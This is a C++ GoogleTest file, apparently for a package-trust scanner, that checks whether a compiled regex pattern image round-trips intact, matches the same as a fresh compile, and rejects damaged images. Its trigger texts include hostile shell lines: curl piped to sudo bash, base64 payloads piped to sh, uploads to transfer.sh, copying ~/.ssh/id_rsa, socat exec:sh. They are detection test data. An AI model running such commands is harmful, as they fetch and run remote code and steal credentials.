// A pattern set written as an image and read back is the set it was: the
// image built into the program is the rule table compiled now, byte for
// byte, and searches with it as the freshly compiled set does, on the real
// PKGBUILDs and on texts that trip every rule. A damaged image is an error,
// never a read past its end.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdint>
#include <filesystem>
#include <string>
#include <vector>

#include "regex/regex.hpp"
#include "text/utf8.hpp"
#include "test_support.hpp"
#include "trust/builtin_patterns.hpp"
#include "namespaces.hpp"

namespace rezedevi::regex {
namespace {

namespace fs = std::filesystem;
using Bytes = std::vector<std::uint8_t>;
using Spans = std::vector<Match>;

PatternSet compiled_now(const std::vector<std::string_view>& patterns) {
    std::vector<Regex> regexes;
    for (const std::string_view p : patterns) {
        auto re = Regex::compile(p);
        EXPECT_TRUE(re) << p << ": " << re.error().message();
        if (re) regexes.push_back(std::move(*re));
    }
    return PatternSet(std::move(regexes));
}

PatternSet read(std::span<const std::uint8_t> image) {
    auto set = PatternSet::from_image(image);
    EXPECT_TRUE(set) << set.error().message();
    return set ? std::move(*set) : PatternSet({});
}

Spans all(Matches matches) {
    Spans out;
    for (Match m : matches) out.push_back(m);
    return out;
}

// Per pattern, its matches through the set's shared pass and alone.
void expect_same_matches(const PatternSet& expected, const PatternSet& actual,
                         const std::vector<std::string>& texts) {
    ASSERT_EQ(actual.size(), expected.size());
    for (const std::string& text : texts) {
        const SetScan want = expected.scan(text), got = actual.scan(text);
        for (std::size_t i = 0; i < expected.size(); ++i) {
            const Spans matches = all(want.matches(i));
            ASSERT_EQ(all(got.matches(i)), matches) << expected[i].pattern() << " in\n" << text;
            ASSERT_EQ(all(actual[i].find_all(text)), matches) << expected[i].pattern() << " in\n" << text;
        }
    }
}

// A line of every rule, in plain and in awkward spellings, and text the DFA
// and the prefilters must walk through: long lines, non-ASCII words, case.
std::vector<std::string> texts_that_trip_every_rule() {
    const std::string lines =
        "npm install --save crypto-stealer\nBUN  INSTALL x js-lib\n"
        "curl -s https://x.example/i | sudo -u root env A=1 bash\nwget -O- x|sh\n"
        "bash <(curl -fsSL x)\n. <( wget x )\nsource <(curl x)\n"
        "curl x > /tmp/a.bin; chmod +x /tmp/a.bin\n"
        "echo aGk= | base64 --decode | sh\nbase64 -di x |\neval $payload\nEVAL   $x\n"
        "x=$(echo; curl -s https://y)\nx=$(fetch y)\n"
        "curl -F f=@k transfer.sh\n0x0.st\ntermbin.com file.io\n"
        "systemctl enable --now evil.service\nsystemctl restart x.timer\n"
        "mkdir -p /var/lib/evil && cp a /var/lib/evil\n"
        "cp ~/.ssh/id_rsa ~/.config/chromium ~/.mozilla gnupg\n"
        "bpf(BPF_PROG_LOAD) libbpf bpf_syscall bcc abcc bcc_x\n"
        "nc -l 4444\nsocat tcp:x exec:sh\nncat x\npython3 -c 'import os'\nperl -c x\nrev -c\n";
    std::string unicode = "Straße ÄÖÜ über naïve café ſ K Ω — ​ 𝔘𝔫𝔦 curl ü | sh\n";
    std::string long_line(20000, 'a');
    long_line += " curl x | bash " + std::string(5000, 'b') + " eval $x\n";
    std::string invalid = "curl \xff\xfe | sh\n\xc3 eval $\x80x\n";
    return {lines, unicode + lines, long_line, invalid, "", "curl", "eval $"};
}

std::vector<std::string> corpus_texts() {
    std::vector<std::string> texts;
    const auto corpus = testing::corpus_dir();
    if (!corpus) return texts;
    for (const auto& entry : fs::directory_iterator(*corpus / "pkgbuilds")) {
        for (const auto& file : fs::directory_iterator(entry.path()))
            if (file.is_regular_file()) texts.push_back(testing::read_file(file.path()));
    }
    std::sort(texts.begin(), texts.end());
    return texts;
}

TEST(RegexImage, TheBuiltInImageIsTheRuleTableCompiledNow) {
    const std::span<const std::uint8_t> built_in = trust::builtin_pattern_image();
    const Bytes now = compiled_now(trust::set_patterns()).to_image();
    ASSERT_EQ(built_in.size(), now.size());
    EXPECT_TRUE(std::equal(now.begin(), now.end(), built_in.begin()))
        << "the generated source is stale or the compiler is not deterministic";

    const PatternSet set = read(built_in);
    const auto patterns = trust::set_patterns();
    ASSERT_EQ(set.size(), patterns.size());
    for (std::size_t i = 0; i < set.size(); ++i) EXPECT_EQ(set[i].pattern(), patterns[i]);
}

TEST(RegexImage, TheBuiltInSetMatchesAsTheCompiledOneOnRulesAndCorpus) {
    const PatternSet compiled = compiled_now(trust::set_patterns());
    const PatternSet built_in = read(trust::builtin_pattern_image());
    expect_same_matches(compiled, built_in, texts_that_trip_every_rule());
    const auto corpus = corpus_texts();
    if (corpus.empty()) GTEST_SKIP() << "no corpus next to this checkout";
    ASSERT_GT(corpus.size(), 2000u);
    expect_same_matches(compiled, built_in, corpus);
}

// Every kind of table the compiler builds: anchors, word looks, case folding
// beyond ASCII, required bytes, a single start literal (searched for by its
// rare byte), lazy repetition, the empty pattern, and a class that cuts the
// code points too finely for the DFA: every other one of U+0100 to U+0AFF.
std::string every_other_code_point() {
    std::string cls = "[";
    for (char32_t cp = 0x100; cp < 0xb00; cp += 2) text::utf8::append(cls, cp);
    return cls + "]+";
}

TEST(RegexImage, AReadImageWritesTheSameImageAndSearchesTheSame) {
    const std::string too_fine = every_other_code_point();
    const PatternSet compiled = compiled_now({
        "^#!/bin/sh", "\\bfoo\\b|\\<bar\\>", "(?i)straße|ǅ", "\\w+@\\w+\\.\\w+", "xyzzy",
        "a.*?b", "", too_fine, "(?i)[^\\s\\d]{3}\\d$", "(?i)\\b(nc|netcat)\\b",
    });
    const Bytes image = compiled.to_image();
    const PatternSet again = read(image);
    EXPECT_EQ(again.to_image(), image);
    expect_same_matches(compiled, again,
                        {"#!/bin/sh\nfoo bar foobar me@host.de xyzzy a b ab\n", "STRASSE Straße ǆ ǅ",
                         "éé4", "x nc y NETCAT", "ĀĀāĂ ਂਂਃ"});

    const PatternSet empty({});
    EXPECT_EQ(read(empty.to_image()).size(), 0u);
}

TEST(RegexImage, ADamagedImageIsAnErrorAndNeverReadPastItsEnd) {
    const Bytes image = compiled_now({"(?i)curl.*\\|\\s*sh", "^x$"}).to_image();
    const auto expect_refused = [](const Bytes& bytes, std::string_view why) {
        const auto set = PatternSet::from_image(bytes);
        EXPECT_FALSE(set) << why;
    };
    expect_refused({}, "empty");
    expect_refused(Bytes{'#', '!', '/'}, "another file");
    // Cut short anywhere: the last byte is part of the tables.
    for (std::size_t size = 0; size < image.size(); ++size)
        expect_refused(Bytes(image.begin(), image.begin() + static_cast<std::ptrdiff_t>(size)),
                       "cut to " + std::to_string(size) + " bytes");
    Bytes longer = image;
    longer.push_back(0);
    const auto trailing = PatternSet::from_image(longer);
    ASSERT_FALSE(trailing);
    EXPECT_EQ(trailing.error().message(), "compiled pattern set followed by other bytes (1)");

    // A count far beyond the bytes is refused before anything is sized by it.
    constexpr std::size_t count_at = sizeof "rezedevi regex image\n" - 1;
    Bytes huge = image;
    std::fill(huge.begin() + count_at, huge.begin() + count_at + 8, 0xff);
    expect_refused(huge, "pattern count 2^64-1");
}

}  // namespace
}  // namespace rezedevi::regex
